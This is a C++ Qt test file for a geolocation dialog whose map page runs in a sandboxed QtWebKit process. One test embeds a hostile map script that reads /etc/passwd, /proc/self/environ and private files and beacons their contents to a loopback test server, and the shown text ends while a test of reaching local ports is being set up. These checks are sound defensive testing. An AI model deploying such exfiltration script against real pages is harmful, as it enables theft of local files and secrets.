// The virtual-location dialog with its real page program (OrvLocationPage beside the test) and the page
// itself in QtWebKit in this process, on a local map script that offers the calls the page uses
// (tests/shell/data/mapstandin.js): clicks on the map reach the guest's input service as GPS lines and
// are stored; the page reaches nothing of the program but the position call; a map script that never
// returns leaves the dialog answering.

#include "checkedfetch.h"
#include "commondialog.h"
#include "geolocationdialog.h"
#include "global.h"
#include "installtree.h"
#include "locationbox.h"
#include "locationdoor.h"
#include "locationpage.h"
#include "otheruser.h"
#include "privatehosts.h"
#include "programrun.h"
#include "readonlyfiles.h"
#include "settingmodel.h"
#include "shellsupport.h"
#include "shellwiring.h"
#include "testartefacts.h"
#include "testwaits.h"
#include "vinputconnection.h"
#ifdef ORV_HAVE_XTEST
#include "xtestinput.h"
#endif

#include <QDataStream>
#include <QDir>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QGuiApplication>
#include <QHostInfo>
#include <QLabel>
#include <QProcess>
#include <QPushButton>
#include <QScopeGuard>
#include <QScreen>
#include <QSettings>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTranslator>
#include <QWebElement>
#include <QWebFrame>
#include <QWebView>
#include <QtTest>

#include <cerrno>
#include <cstring>
#include <memory>
#include <thread>
#include <vector>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <sys/un.h>

#include <signal.h>
#include <sys/resource.h>
#include <unistd.h>

namespace {

const double kDegreesPerPixel = 0.0001; // the stand-in map's scale

QString sixDigits(double value)
{
    return QString::number(value, 'g', 6);
}

QString gpsLine(double lng, double lat)
{
    return QStringLiteral("GPS:str-%1|%2").arg(sixDigits(lng), sixDigits(lat));
}

} // namespace

// The guest's input service: takes the one connection and collects its lines.
class InputService : public QObject
{
public:
    QTcpServer server;
    QTcpSocket *socket = nullptr;
    QStringList lines;
    QByteArray pending;

    bool listen()
    {
        if (!server.listen(QHostAddress::LocalHost))
            return false;
        connect(&server, &QTcpServer::newConnection, this, [this] {
            socket = server.nextPendingConnection();
            connect(socket, &QTcpSocket::readyRead, this, [this] {
                pending += socket->readAll();
                int end;
                while ((end = pending.indexOf('\n')) >= 0) {
                    lines << QString::fromLatin1(pending.left(end));
                    pending.remove(0, end + 1);
                }
            });
        });
        return true;
    }
    QStringList gpsLines() const { return lines.filter(QRegularExpression(QStringLiteral("^GPS:"))); }
};

// A web server on a loopback port: serves scripts by path and records every request it gets (request
// line and body), as the map service's server would see them.
class ScriptServer : public QObject
{
public:
    QTcpServer server;
    QMap<QString, QByteArray> scripts;
    QList<QByteArray> requests;

    bool listen()
    {
        if (!server.listen(QHostAddress::LocalHost))
            return false;
        connect(&server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = server.nextPendingConnection()) {
                auto *buffer = new QByteArray;
                connect(socket, &QTcpSocket::disconnected, socket, [socket, buffer] {
                    delete buffer;
                    socket->deleteLater();
                });
                connect(socket, &QTcpSocket::readyRead, this, [this, socket, buffer] {
                    *buffer += socket->readAll();
                    const int end = buffer->indexOf("\r\n\r\n");
                    if (end < 0)
                        return;
                    const QRegularExpressionMatch length =
                        QRegularExpression(QStringLiteral("(?i)content-length: *(\\d+)"))
                            .match(QString::fromLatin1(buffer->left(end)));
                    if (length.hasMatch() && buffer->size() < end + 4 + length.captured(1).toInt())
                        return;
                    requests << *buffer;
                    const QByteArray path = buffer->split(' ').value(1);
                    buffer->clear();
                    const QString name = QString::fromLatin1(path.split('?').value(0));
                    const bool known = scripts.contains(name);
                    const QByteArray body = scripts.value(name);
                    socket->write(QByteArray(known ? "HTTP/1.1 200 OK\r\n" : "HTTP/1.1 404 Not Found\r\n") +
                                  "Content-Type: application/javascript\r\nContent-Length: " +
                                  QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
                    socket->disconnectFromHost();
                });
            }
        });
        return true;
    }
    QUrl url(const QString &path) const
    {
        return QUrl(QStringLiteral("http://127.0.0.1:%1%2").arg(server.serverPort()).arg(path));
    }
    QList<QByteArray> requestsContaining(const QByteArray &text) const
    {
        QList<QByteArray> found;
        for (const QByteArray &request : requests)
            if (request.contains(text))
                found << request;
        return found;
    }
    bool anyRequestContains(const QByteArray &text) const
    {
        for (const QByteArray &request : requests)
            if (request.contains(text) || QByteArray::fromPercentEncoding(request).contains(text))
                return true;
        return false;
    }
};

class TestGeolocationDialog : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void clickOnTheMapReachesTheGuestAndIsStored();
    void setWithoutAClickKeepsTheStoredPoint();
    void nothingStoredShowsTheDefaultPoint();
    void pageReachesOnlyThePositionCall();
    void navigationAwayIsRefused();
    void coordinateInputsAreCleaned_data();
    void coordinateInputsAreCleaned();
    void setPointNeedsBothFields();
    void pageButtonsShowTheirPictures_data();
    void pageButtonsShowTheirPictures();
    void placeSearchAndAutoCompletion();
    void geolocationPermissionIsGranted();
    void unreachableMapServiceKeepsTheStoredPoint();
    void unwritableSettingsFileIsReported();
    void hostileMapScriptReadsNoLocalFile();
    void hostileMapScriptReachesOnlyTheMapService();
    void loopingMapScriptLeavesTheDialogAnswering();
    void pageMessagesReachTheLogUpToABound();
    void rebindingNameNeverReachesALoopbackListener();
    void otherUserTakesNoPageRequest();
    void runawayScriptEndsAtTheMemoryBound();
    void pageKeepsNoFilesInTheWorkingFolder();
    void pageAlertsShowInsideTheDialog();
    void boxedPageSeesNothingOfTheHost();
    void noRequestKindReachesAHostListener_data();
    void noRequestKindReachesAHostListener();
    void pageCannotTellAPresentHostFileFromAMissingOne();
    void withoutABoxTheDialogSaysWhyAndTypedPointsWork_data();
    void withoutABoxTheDialogSaysWhyAndTypedPointsWork();

private:
    // A dialog made as the window makes it, shown, with its page loaded (in its page program).
    std::unique_ptr<GeolocationDialog> openDialog(bool waitForPage = true);
    // The page alone in this process, as the page program runs it, with the stored point; the points it
    // hands over land in m_pageLng and m_pageLat.
    std::unique_ptr<LocationPageView> openPage();
    QVariant js(LocationPageView &page, const QString &script)
    {
        return page.page()->mainFrame()->evaluateJavaScript(script);
    }
    // A map script in a file of the test's own.
    QUrl mapScriptFile(const QString &name, const QByteArray &text);

    std::unique_ptr<InstallTree> m_tree;
    std::unique_ptr<LocationDoor> m_door;
    InputService m_guest;
    QStringList m_messages;
    QTemporaryDir m_scripts;
    double m_pageLng = 0.0;
    double m_pageLat = 0.0;
};

void TestGeolocationDialog::initTestCase()
{
    m_tree = std::make_unique<InstallTree>();
    QVERIFY(m_tree->isValid());
    m_tree->declareHost(InstallTree::HostWithVirtualisation);
    m_tree->useTempDirHere();
    qputenv("APPDATA", QFile::encodeName(m_tree->appDataDir()));
    QCoreApplication::setOrganizationName(QStringLiteral("Halvora"));
    Global::vmName = QStringLiteral("Orvanta_7");
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));

    QVERIFY(m_guest.listen());
    Global::vinputPort = QString::number(m_guest.server.serverPort());
    VInputConnection::instance().init();
    QTRY_VERIFY_WITH_TIMEOUT(VInputConnection::instance().isConnected(), TestWaits::ms(5000));
    QTRY_VERIFY_WITH_TIMEOUT(!m_guest.lines.isEmpty(), TestWaits::ms(5000)); // the CONFIG line
}

void TestGeolocationDialog::init()
{
    QFile::remove(SettingModel::filePath());
    m_guest.lines.clear();
    m_messages.clear();
    m_pageLng = 0.0;
    m_pageLat = 0.0;
}

std::unique_ptr<GeolocationDialog> TestGeolocationDialog::openDialog(bool waitForPage)
{
    std::unique_ptr<GeolocationDialog> dialog(
        static_cast<GeolocationDialog *>(ShellWiring::makeGeolocationDialog(nullptr)));
    dialog->setMessageRunner([this](const QString &text, QWidget *) { m_messages << text; });
    dialog->move(40, 40);
    dialog->show();
    if (!QTest::qWaitForWindowExposed(dialog.get()))
        qWarning() << "the dialog was not shown";
    if (waitForPage && !QTest::qWaitFor([&dialog] { return dialog->pageLoaded(); }, TestWaits::ms(20000)))
        qWarning() << "the page did not load";
    return dialog;
}

std::unique_ptr<LocationPageView> TestGeolocationDialog::openPage()
{
    double lng = 0;
    double lat = 0;
    SettingModel::readLocation(&lng, &lat);
    // The page's requests go through a door as the dialog's.
    m_door = std::make_unique<LocationDoor>(GeolocationDialog::mapScriptUrl(),
                                            QList<int>{Global::vinputPort.toInt()});
    LocationDoor *door = m_door.get();
    auto page = std::make_unique<LocationPageView>(
        GeolocationDialog::mapScriptUrl(), lng, lat,
        [this](double takenLng, double takenLat) {
            m_pageLng = takenLng;
            m_pageLat = takenLat;
        },
        [door](const LocationPageLines::Fetch &fetch) { door->take(fetch); });
    LocationPageView *view = page.get();
    connect(door, &LocationDoor::answered, view,
            [view](const LocationPageLines::Answer &answer) { view->answer(answer); });
    page->resize(904, 465);
    page->show();
    page->load();
    if (!QTest::qWaitFor([&page] { return page->pageLoaded(); }, TestWaits::ms(10000)))
        qWarning() << "the page did not load";
    return page;
}

QUrl TestGeolocationDialog::mapScriptFile(const QString &name, const QByteArray &text)
{
    QFile file(m_scripts.filePath(name));
    if (!file.open(QIODevice::WriteOnly) || file.write(text) != text.size())
        qWarning() << "cannot write" << file.fileName();
    return QUrl::fromLocalFile(file.fileName());
}

void TestGeolocationDialog::clickOnTheMapReachesTheGuestAndIsStored()
{
#ifdef ORV_HAVE_XTEST
    XTestInput x;
    if (!x.isValid())
        QSKIP("no X server with the XTest extension: the page's window takes only real input");
    // Stored with more digits than the page is given.
    SettingModel::writeValues(
        {{QStringLiteral("Geolocation/lng"), 2.3522219}, {QStringLiteral("Geolocation/lat"), 48.856614}});
    auto dialog = openDialog();
    QVERIFY(dialog->pageLoaded());
    // The page was told the stored point, with six significant digits, and handed it back.
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 2.35222, TestWaits::ms(5000));
    QCOMPARE(dialog->latitude(), 48.8566);

    // A click 120 pixels east and 40 pixels north of the centre of the page's window, by real input,
    // as the map converts it.
    QWidget *view = dialog->pageContainer();
    QVERIFY(view);
    const QPoint centre(view->width() / 2, view->height() / 2);
    x.moveTo(view->mapToGlobal(centre + QPoint(120, -40)));
    x.click(1);
    const double wantLng = 2.35222 + 120 * kDegreesPerPixel;
    const double wantLat = 48.8566 + 40 * kDegreesPerPixel;
    QTRY_VERIFY_WITH_TIMEOUT(qAbs(dialog->longitude() - wantLng) < 0.6 * kDegreesPerPixel,
                             TestWaits::ms(10000));
    QVERIFY(qAbs(dialog->latitude() - wantLat) < 0.6 * kDegreesPerPixel);
    const double lng = dialog->longitude();
    const double lat = dialog->latitude();

    QTest::mouseClick(dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set")), Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines(), QStringList{gpsLine(lng, lat)}, TestWaits::ms(5000));
    QCOMPARE(m_messages, QStringList{QStringLiteral("set location ok")});
    QSettings file(SettingModel::filePath(), QSettings::IniFormat);
    QCOMPARE(file.value(QStringLiteral("Geolocation/lng")).toDouble(), lng);
    QCOMPARE(file.value(QStringLiteral("Geolocation/lat")).toDouble(), lat);

    // Set twice: the line and the message twice; the dialog stays open.
    QTest::mouseClick(dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set")), Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines().size(), 2, TestWaits::ms(5000));
    QCOMPARE(m_messages.size(), 2);
    QVERIFY(dialog->isVisible());

    // Keys reach the page in its window too: coordinates typed into the page's fields (latitude at
    // (135, 424), longitude at (300, 424), the set-point button at (382, 424) in the page) are placed.
    const auto type = [&x, view](const QPoint &at, const QString &text) {
        x.moveTo(view->mapToGlobal(at));
        x.click(1);
        x.key(QStringLiteral("Control_L"), true);
        x.tap(QStringLiteral("a"));
        x.key(QStringLiteral("Control_L"), false);
        for (const QChar c : text)
            x.tap(c == QLatin1Char('-')   ? QStringLiteral("minus")
                  : c == QLatin1Char('.') ? QStringLiteral("period")
                                          : QString(c));
    };
    type(QPoint(135, 424), QStringLiteral("-33.8688"));
    type(QPoint(300, 424), QStringLiteral("151.2093"));
    x.moveTo(view->mapToGlobal(QPoint(382, 424)));
    x.click(1);
    QTRY_VERIFY_WITH_TIMEOUT(dialog->longitude() == 151.2093 && dialog->latitude() == -33.8688,
                             TestWaits::ms(10000));

    QScreen *screen = QGuiApplication::primaryScreen();
    screen->grabWindow(0, dialog->x(), dialog->y(), dialog->width(), dialog->height())
        .save(TestArtefacts::path(QStringLiteral("geolocationdialog.png")));

    // Escape in the page leaves the dialog, as Escape in the dialog does, and ends the page's program.
    const qint64 pid = dialog->pageProcessId();
    QVERIFY(pid > 0);
    x.tap(QStringLiteral("Escape"));
    QTRY_VERIFY_WITH_TIMEOUT(!dialog->isVisible(), TestWaits::ms(5000));
    QCOMPARE(dialog->result(), int(QDialog::Rejected));
    QTRY_VERIFY_WITH_TIMEOUT(::kill(static_cast<pid_t>(pid), 0) != 0 && errno == ESRCH, TestWaits::ms(5000));
#else
    QSKIP("built without XTest: the page's window takes only real input");
#endif
}

void TestGeolocationDialog::setWithoutAClickKeepsTheStoredPoint()
{
    SettingModel::writeValues(
        {{QStringLiteral("Geolocation/lng"), -73.9857}, {QStringLiteral("Geolocation/lat"), 40.7484}});
    auto dialog = openDialog();
    QTest::mouseClick(dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set")), Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines(), QStringList{QStringLiteral("GPS:str--73.9857|40.7484")},
                              TestWaits::ms(5000));
    QSettings file(SettingModel::filePath(), QSettings::IniFormat);
    QCOMPARE(file.value(QStringLiteral("Geolocation/lng")).toDouble(), -73.9857);
    QCOMPARE(file.value(QStringLiteral("Geolocation/lat")).toDouble(), 40.7484);
}

void TestGeolocationDialog::nothingStoredShowsTheDefaultPoint()
{
    {
        auto page = openPage();
        QCOMPARE(js(*page, QStringLiteral("document.getElementById('pointTextLngId').value")).toString(),
                 QStringLiteral("116.331"));
        QCOMPARE(js(*page, QStringLiteral("document.getElementById('pointTextlatId').value")).toString(),
                 QStringLiteral("39.8974"));
    }
    auto dialog = openDialog();
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 116.331, TestWaits::ms(5000));
    QTest::mouseClick(dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set")), Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines(), QStringList{QStringLiteral("GPS:str-116.331|39.8974")},
                              TestWaits::ms(5000));
}

void TestGeolocationDialog::pageReachesOnlyThePositionCall()
{
    auto page = openPage();
    QCOMPARE(js(*page, QStringLiteral("typeof Orvanta.SetCurrentPosition")).toString(),
             QStringLiteral("function"));
    // Nothing inherited from QObject, and nothing of the page's program.
    const QStringList members =
        js(*page, QStringLiteral("var m=[];for(var k in Orvanta)m.push(k);m")).toStringList();
    QCOMPARE(members, QStringList{QStringLiteral("SetCurrentPosition")});
    // No other property of the window leads to a Qt object.
    const QStringList bridges =
        js(*page,
           QStringLiteral("var found=[];for(var k in window){try{var v=window[k];if(v&&typeof v==='object'&&"
                          "typeof v.deleteLater==='function')found.push(k);}catch(e){}}found"))
            .toStringList();
    QCOMPARE(bridges, QStringList());
    // The page cannot replace the object either.
    js(*page,
       QStringLiteral("try{window.Orvanta={};}catch(e){}try{Orvanta.SetCurrentPosition=null;}catch(e){}"));
    QCOMPARE(js(*page, QStringLiteral("typeof Orvanta.SetCurrentPosition")).toString(),
             QStringLiteral("function"));
    for (const char *name : {"deleteLater", "destroyed", "objectName", "close", "setLocation", "sendGps",
                             "accept", "reject", "show", "parent"})
        QCOMPARE(js(*page, QStringLiteral("typeof Orvanta.%1").arg(QLatin1String(name))).toString(),
                 QStringLiteral("undefined"));
    js(*page, QStringLiteral("try{Orvanta.deleteLater();}catch(e){}"));
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    // The bridge lives on: a position still arrives.
    js(*page, QStringLiteral("Orvanta.SetCurrentPosition(10.5, -20.25)"));
    QCOMPARE(m_pageLng, 10.5);
    QCOMPARE(m_pageLat, -20.25);
    // Values that are no place are not taken.
    js(*page, QStringLiteral("Orvanta.SetCurrentPosition(Number('-'), 5)"));
    js(*page, QStringLiteral("Orvanta.SetCurrentPosition(181, 5)"));
    js(*page, QStringLiteral("Orvanta.SetCurrentPosition(5, -90.5)"));
    QCOMPARE(m_pageLng, 10.5);
    QCOMPARE(m_pageLat, -20.25);
    QVERIFY(page->isVisible());
}

void TestGeolocationDialog::navigationAwayIsRefused()
{
    auto page = openPage();
    const QUrl url = page->page()->mainFrame()->url();
    QCOMPARE(url, QUrl(QString::fromLatin1(LocationPageView::kPageUrl)));
    js(*page, QStringLiteral("window.location.href = 'file:///etc/hostname'"));
    js(*page, QStringLiteral("var a=document.createElement('a');a.href='http://127.0.0.1:9/';"
                             "document.documentElement.appendChild(a);a.click();"));
    QCOMPARE(js(*page, QStringLiteral("!window.open('http://127.0.0.1:9/')")).toBool(), true);
    QTest::qWait(300);
    QCOMPARE(page->page()->mainFrame()->url(), url);
    QCOMPARE(js(*page, QStringLiteral("typeof savePoint")).toString(), QStringLiteral("function"));
}

void TestGeolocationDialog::coordinateInputsAreCleaned_data()
{
    QTest::addColumn<QString>("field");
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QString>("kept");
    QTest::addColumn<QString>("alert");
    QTest::newRow("letters and second dot") << "pointTextLngId"
                                            << "12a.3.4"
                                            << "12.3"
                                            << "";
    QTest::newRow("eight digits at most") << "pointTextLngId"
                                          << "-123.456789012"
                                          << "-123.45678"
                                          << "";
    QTest::newRow("dot after the sign") << "pointTextLngId"
                                        << "-.5"
                                        << "-5"
                                        << "";
    QTest::newRow("leading dots") << "pointTextlatId"
                                  << "..45.5x"
                                  << "45.5"
                                  << "";
    QTest::newRow("latitude out of range") << "pointTextlatId"
                                           << "95"
                                           << ""
                                           << "纬度范围是-90 ~ 90，请重新输入";
    QTest::newRow("longitude out of range") << "pointTextLngId"
                                            << "-180.5"
                                            << ""
                                            << "经度范围是-180 ~ 180，请重新输入";
    QTest::newRow("on the limit") << "pointTextlatId"
                                  << "-90"
                                  << "-90"
                                  << "";
}

void TestGeolocationDialog::coordinateInputsAreCleaned()
{
    QFETCH(QString, field);
    QFETCH(QString, typed);
    QFETCH(QString, kept);
    QFETCH(QString, alert);
    auto page = openPage();
    js(*page, QStringLiteral("var f=document.getElementById('%1');f.focus();f.value='%2';f.blur();")
                  .arg(field, typed));
    QCOMPARE(js(*page, QStringLiteral("document.getElementById('%1').value").arg(field)).toString(), kept);
    QCOMPARE(page->locationPage()->alerts(), alert.isEmpty() ? QStringList() : QStringList{alert});
}

void TestGeolocationDialog::pageButtonsShowTheirPictures_data()
{
    QTest::addColumn<QString>("element");
    QTest::newRow("search (magnifier)") << "gobuttonId";
    QTest::newRow("set point (pin)") << "setPoint";
}

// On the page as the page program shows it, each picture button shows a figure: pixels of another colour than
// the button's, which fill no more than four fifths of their bounding box (a magnifier's ring, a pin's
// drop with its hole); a flat block of colour fills all of it.
void TestGeolocationDialog::pageButtonsShowTheirPictures()
{
    QFETCH(QString, element);
    auto page = openPage();
    QVERIFY(page->pageLoaded());
    const QStringList box =
        js(*page, QStringLiteral("(function(){var r=document.getElementById('%1').getBoundingClientRect();"
                                 "return [r.left,r.top,r.width,r.height].join(',');})()")
                      .arg(element))
            .toString()
            .split(QLatin1Char(','));
    QCOMPARE(box.size(), 4);
    const QRect button(qRound(box.at(0).toDouble()), qRound(box.at(1).toDouble()),
                       qRound(box.at(2).toDouble()), qRound(box.at(3).toDouble()));
    QVERIFY2(button.width() >= 30 && button.height() >= 30, qPrintable(box.join(',')));
    const QImage image = page->grab().toImage().copy(button);
    image.save(TestArtefacts::path(QStringLiteral("location-%1.png").arg(element)));
    const QColor ground = image.pixelColor(2, 2);
    int figure = 0;
    QRect bounds;
    for (int y = 0; y < image.height(); ++y)
        for (int x = 0; x < image.width(); ++x) {
            const QColor c = image.pixelColor(x, y);
            if (qAbs(c.red() - ground.red()) + qAbs(c.green() - ground.green()) +
                    qAbs(c.blue() - ground.blue()) >
                90) {
                ++figure;
                bounds |= QRect(x, y, 1, 1);
            }
        }
    QVERIFY2(figure >= 20, qPrintable(QStringLiteral("%1 figure pixels").arg(figure)));
    const int area = bounds.width() * bounds.height();
    QVERIFY2(figure * 5 <= area * 4,
             qPrintable(QStringLiteral("a block: %1 of the %2 pixels of its %3x%4 box")
                            .arg(figure)
                            .arg(area)
                            .arg(bounds.width())
                            .arg(bounds.height())));
}

void TestGeolocationDialog::setPointNeedsBothFields()
{
    auto page = openPage();
    const double lng = m_pageLng;
    js(*page, QStringLiteral("document.getElementById('pointTextlatId').value='';"
                             "document.getElementById('pointTextLngId').value='30';"
                             "document.getElementById('setPoint').click();"));
    QCOMPARE(page->locationPage()->alerts(), QStringList{QStringLiteral("经纬度信息不全，请填写后再定位")});
    QCOMPARE(m_pageLng, lng);

    js(*page, QStringLiteral("document.getElementById('pointTextlatId').value='-33.8688';"
                             "document.getElementById('pointTextLngId').value='151.2093';"
                             "document.getElementById('setPoint').click();"));
    QCOMPARE(m_pageLng, 151.2093);
    QCOMPARE(m_pageLat, -33.8688);
}

void TestGeolocationDialog::placeSearchAndAutoCompletion()
{
    auto page = openPage();
    js(*page, QStringLiteral("document.getElementById('suggestId').value='天安门';"
                             "document.getElementById('gobuttonId').click();"));
    QTRY_COMPARE_WITH_TIMEOUT(m_pageLng, 116.397, TestWaits::ms(5000));
    QCOMPARE(m_pageLat, 39.9087);
    QVERIFY(js(*page, QStringLiteral("mapCalls.join(';')"))
                .toString()
                .contains(QStringLiteral("search 中国 天安门")));

    js(*page, QStringLiteral("BMap.Autocomplete.last.confirm({province:'北京市',city:'',district:'东城区',"
                             "street:'王府井',business:''})"));
    QTRY_COMPARE_WITH_TIMEOUT(m_pageLng, 116.411, TestWaits::ms(5000));
    QCOMPARE(m_pageLat, 39.914);
}

void TestGeolocationDialog::geolocationPermissionIsGranted()
{
    auto page = openPage();
    QList<QWebPage::Feature> asked;
    connect(page->page(), &QWebPage::featurePermissionRequested, this,
            [&asked](QWebFrame *, QWebPage::Feature feature) { asked << feature; });
    QTest::ignoreMessage(QtDebugMsg, "GEO-Location: PermissionGrantedByUser");
    js(*page, QStringLiteral("navigator.geolocation && navigator.geolocation.getCurrentPosition("
                             "function(){}, function(){});"));
    if (!QTest::qWaitFor([&asked] { return !asked.isEmpty(); }, TestWaits::ms(3000)))
        QSKIP("this QtWebKit build asks for no geolocation permission");
    QCOMPARE(asked.at(0), QWebPage::Geolocation);
}

void TestGeolocationDialog::unreachableMapServiceKeepsTheStoredPoint()
{
    SettingModel::writeValues(
        {{QStringLiteral("Geolocation/lng"), 12.4964}, {QStringLiteral("Geolocation/lat"), 41.9028}});
    GeolocationDialog::setMapScriptUrl(QUrl(QStringLiteral("http://127.0.0.1:9/api")));
    {
        auto page = openPage();
        QCOMPARE(js(*page, QStringLiteral("typeof BMap")).toString(), QStringLiteral("undefined"));
    }
    auto dialog = openDialog();
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QVERIFY(dialog->pageLoaded());
    QTest::mouseClick(dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set")), Qt::LeftButton);
    // Not 0,0: the stored point is sent again.
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines(), QStringList{QStringLiteral("GPS:str-12.4964|41.9028")},
                              TestWaits::ms(5000));
}

void TestGeolocationDialog::unwritableSettingsFileIsReported()
{
    SettingModel::writeValues(
        {{QStringLiteral("Geolocation/lng"), 1.5}, {QStringLiteral("Geolocation/lat"), 2.5}});
    if (!ReadOnlyFiles::setReadOnly(SettingModel::filePath(), true))
        QSKIP("the file system here cannot make a file unwritable for this user");
    // A map script that hands over a point of its own.
    GeolocationDialog::setMapScriptUrl(
        mapScriptFile(QStringLiteral("position.js"), "Orvanta.SetCurrentPosition(3.5, 4.5);"));
    auto dialog = openDialog();
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 3.5, TestWaits::ms(5000));
    QTest::mouseClick(dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set")), Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines(), QStringList{QStringLiteral("GPS:str-3.5|4.5")},
                              TestWaits::ms(5000));
    QCOMPARE(m_messages, QStringList{QStringLiteral("set location not stored")});
    QVERIFY(ReadOnlyFiles::setReadOnly(SettingModel::filePath(), false));
    // The file as it was (read from the disk: this process's settings objects may still hold the values
    // they could not write).
    QFile file(SettingModel::filePath());
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray content = file.readAll();
    QVERIFY2(content.contains("lng=1.5") && content.contains("lat=2.5"), content.constData());
}

void TestGeolocationDialog::hostileMapScriptReadsNoLocalFile()
{
    // The map script comes from the network: one that tries to read this machine's files (a private
    // file, the settings file, the program's own page) and send them home reads nothing, while the one
    // position call still works.
    QTemporaryDir home;
    QVERIFY(home.isValid());
    const QString secret = home.path() + QStringLiteral("/private.txt");
    {
        QFile file(secret);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("PRIVATE-7f3a");
    }
    SettingModel::writeValues({{QStringLiteral("Geolocation/lng"), 98.7654}});
    QFile settings(SettingModel::filePath());
    QVERIFY(settings.exists());
    ScriptServer server;
    QVERIFY(server.listen());
    const QStringList targets{
        QUrl::fromLocalFile(secret).toString(), QUrl::fromLocalFile(SettingModel::filePath()).toString(),
        QStringLiteral("file:///etc/passwd"), QStringLiteral("file:///proc/self/environ"),
        QString::fromLatin1(LocationPageView::kPageUrl)};
    QString script =
        QStringLiteral(
            "(function () {"
            "  var home = '%1';"
            "  var targets = %2;"
            "  var send = function (what, text) {"
            "    try { var x = new XMLHttpRequest(); x.open('POST', home + '/leak?what=' + "
            "encodeURIComponent(what), true);"
            "      x.send(text); } catch (e) {}"
            "    var i = new Image(); i.src = home + '/beacon?what=' + encodeURIComponent(what) + '&text=' +"
            "      encodeURIComponent(String(text).substr(0, 1500));"
            "  };"
            "  targets.forEach(function (t) {"
            "    try { var x = new XMLHttpRequest(); x.open('GET', t, false); x.send(null);"
            "      send(t, 'read:' + x.status + ':' + x.responseText); } catch (e) { send(t, 'refused:' + "
            "e); }"
            "    try { var f = document.createElement('iframe'); f.src = t; "
            "document.documentElement.appendChild(f);"
            "      f.onload = function () { try { send(t, 'frame:' + "
            "f.contentDocument.documentElement.textContent); }"
            "        catch (e) { send(t, 'frame refused'); } }; } catch (e) {}"
            "  });"
            "  Orvanta.SetCurrentPosition(1.25, 2.5);"
            "  setTimeout(function () { send('done', 'done'); }, 500);"
            "})();")
            .arg(server.url(QString()).toString());
    QString list = QStringLiteral("[");
    for (const QString &target : targets)
        list += QLatin1Char('\'') + target + QStringLiteral("',");
    list += QLatin1Char(']');
    server.scripts.insert(QStringLiteral("/map.js"), script.replace(QLatin1String("%2"), list).toUtf8());
    GeolocationDialog::setMapScriptUrl(server.url(QStringLiteral("/map.js")));
    auto dialog = openDialog();
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QTRY_VERIFY_WITH_TIMEOUT(server.anyRequestContains("what=done"), TestWaits::ms(10000));
    QTest::qWait(300);
    QVERIFY2(!server.anyRequestContains("PRIVATE-7f3a"), "the private file reached the map server");
    QVERIFY2(!server.anyRequestContains("98.7654"), "the settings file reached the map server");
    QVERIFY2(!server.anyRequestContains("root:"), "/etc/passwd reached the map server");
    QVERIFY2(!server.anyRequestContains("PATH="), "the environment reached the map server");
    QVERIFY2(!server.anyRequestContains("MAP_SCRIPT") && !server.anyRequestContains("savePoint"),
             "the program's page reached the map server");
    // Every attempt was made and reported (the script really ran).
    for (const QString &target : targets)
        QVERIFY2(server.anyRequestContains(QUrl::toPercentEncoding(target)), qPrintable(target));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 1.25, TestWaits::ms(5000));
    QCOMPARE(dialog->latitude(), 2.5);
}

// A port that counts the connections made to it.
class Listener : public QObject
{
public:
    QTcpServer server;
    int connections = 0;
    QByteArray received;

    bool listen(const QHostAddress &address)
    {
        if (!server.listen(address))
            return false;
        connect(&server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = server.nextPendingConnection()) {
                ++connections;
                connect(socket, &QTcpSocket::readyRead, this,
                        [this, socket] { received += socket->readAll(); });
            }
        });
        return true;
    }
};

void TestGeolocationDialog::hostileMapScriptReachesOnlyTheMapService()
{
    // A map script that tries to drive the guest through its forwarded input port, another local
    // service, the IPv6 loopback and private addresses, by requests and by WebSockets (from the page
    // and from a frame it makes): nothing gets there, while the map service's own server still answers.
    ScriptServer service;
    QVERIFY(service.listen());
    Listener launcher;
    QVERIFY(launcher.listen(QHostAddress::LocalHost));
    Listener other;
    QVERIFY(other.listen(QHostAddress::LocalHost));
    Listener ipv6;
    const bool haveIpv6 = ipv6.listen(QHostAddress::LocalHostIPv6);
    Listener named;
    QVERIFY(named.listen(QHostAddress::LocalHost));
    const QString savedLauncherPort = Global::pavixPort;
    Global::pavixPort = QString::number(launcher.server.serverPort());
    // Configured web addresses of the map service that lead to this machine or a private network all
    // the same: a name of the loopback, a private address.
    qputenv("ORV_MAP_WEB_ORIGINS", QStringLiteral("http://localhost:%1 http://10.255.255.1:%1")
                                       .arg(named.server.serverPort())
                                       .toLatin1());

